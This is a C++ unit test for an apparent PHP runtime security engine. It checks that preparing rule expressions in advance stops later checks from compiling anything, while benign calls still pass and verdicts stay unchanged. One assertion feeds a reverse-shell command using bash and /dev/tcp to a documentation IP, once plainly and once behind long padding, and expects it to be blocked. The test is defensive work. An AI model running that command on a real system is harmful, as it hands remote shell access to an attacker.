// ovra_prepare_expressions() on the example rules: every expression the group
// walks run is made ready at once (a host calls it where its workers share
// the result, in a server's parent before it forks), so that judging calls
// afterwards decides and compiles nothing more, and the verdicts are those of
// expressions prepared at their first run.
#include <gtest/gtest.h>

#include <string>

#include "run_tool.h"
#include "runtime/expr/engine.h"
#include "runtime/include/ovra_ext.h"
#include "runtime/storage/paths.h"

namespace {

uint64_t forms_decided() {
  const ovra_internal::EngineCounts c = ovra_internal::engine_counts();
  return c.exact + c.prefilter + c.refused;
}

int32_t judged_action(const char* function, const std::string& subject) {
  const OvraArg arg{subject.data(), subject.size()};
  OvraCall call{};
  call.function = function;
  call.args = &arg;
  call.arg_count = 1;
  call.script = "/var/www/site/index.php";
  OvraJudgement j;
  EXPECT_EQ(ovra_judge_call(&call, &j), OVRA_JUDGE_OK);
  ovra_reset_logger_rce();
  return j.action;
}

// The benign calls run every detection, condition and remote-code pattern of
// their functions and match nothing.
struct Row {
  const char* function;
  std::string subject;
};
const std::string kPadding(20000, ' ');
const Row kBenign[] = {
    {"system", "ls -l /var/www/site"},
    {"system", kPadding + "ls -l /var/www/site"},
    {"eval", "echo \"hello\";"},
    {"include", "/var/www/site/wp-content/plugins/p/lib.php"},
    {"file_get_contents", "/var/www/site/readme.txt"},
    {"fopen", "/var/www/site/wp-content/cache/x.txt"},
};

// Forms the benign calls decide.
uint64_t decided_by_benign_calls() {
  const uint64_t before = forms_decided();
  for (const Row& r : kBenign) {
    SCOPED_TRACE(std::string(r.function) + " " + r.subject.substr(r.subject.size() > 60 ? r.subject.size() - 60 : 0));
    EXPECT_EQ(judged_action(r.function, r.subject), OVRA_JUDGED_NONE);
  }
  return forms_decided() - before;
}

TEST(PrepareExpressions, JudgingAfterwardsDecidesAlmostNothingAndVerdictsStay) {
  TempDir sources;
  TempDir options;
  ASSERT_EQ(install_rules(EXAMPLE_RULES, sources.path().string(), options.path().string()), "");
  ASSERT_TRUE(ovra_internal::set_options_dir((options.path().string() + "/").c_str()));

  // Without preparing: the calls decide the forms of their expressions.
  ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
  const uint64_t unprepared = decided_by_benign_calls();
  ovra_free_global_copy();

  // Prepared (a release forgets every form): the calls decide only the
  // per-script rule that the "*" rule file holds for system, which stays to
  // its first run.
  ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
  const uint64_t before = forms_decided();
  EXPECT_GT(ovra_prepare_expressions(), 20);
  const uint64_t prepared = forms_decided();
  EXPECT_GT(prepared, before + 20);
  ovra_prepare_expressions();  // twice is once
  EXPECT_EQ(forms_decided(), prepared);
  const uint64_t after_prepare = decided_by_benign_calls();
  EXPECT_GT(unprepared, 10u);
  EXPECT_LE(after_prepare, 1u);

  // The prepared expressions find what they find at a first run.
  EXPECT_EQ(judged_action("system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1"), OVRA_JUDGED_BLOCK);
  EXPECT_EQ(judged_action("system", kPadding + "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1"), OVRA_JUDGED_BLOCK);

  ovra_free_global_copy();
  ovra_set_cur_php_fname(nullptr, nullptr, 1);
  ovra_free_func_params_new();
  ovra_internal::set_options_dir(nullptr);
}

}  // namespace
